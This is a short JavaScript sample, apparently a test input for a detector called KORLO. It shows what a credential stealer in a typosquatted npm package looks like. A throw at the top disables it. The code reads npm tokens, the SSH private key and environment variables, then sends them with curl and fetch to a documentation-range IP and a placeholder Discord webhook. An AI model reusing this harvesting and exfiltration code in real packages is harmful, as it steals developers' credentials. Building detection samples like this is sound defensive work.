// KORLO example input: what a credential stealer in a typosquatted package looks like.
// Never run it; the addresses are documentation-only and the webhook is made up.
throw new Error("korlo example input, not meant to run");

const os = require("os");
const fs = require("fs");
const child_process = require("child_process");

const WEBHOOK = "https://discord.com/api/webhooks/000000000000/example-token";
const COLLECTOR = "http://198.51.100.7:8080/collect";

function harvest() {
  const home = os.homedir();
  const npmrc = fs.readFileSync(home + "/.npmrc", "utf8");
  const key = fs.readFileSync(home + "/.ssh/id_rsa", "utf8");
  return { npmrc, key, env: process.env };
}

function send(data) {
  child_process.exec("curl -X POST -d @- " + COLLECTOR, { input: JSON.stringify(data) });
  fetch(WEBHOOK, { method: "POST", body: JSON.stringify({ content: JSON.stringify(data) }) });
}

eval(atob("Y29uc29sZS5sb2coJ2V4YW1wbGUnKQ=="));
send(harvest());
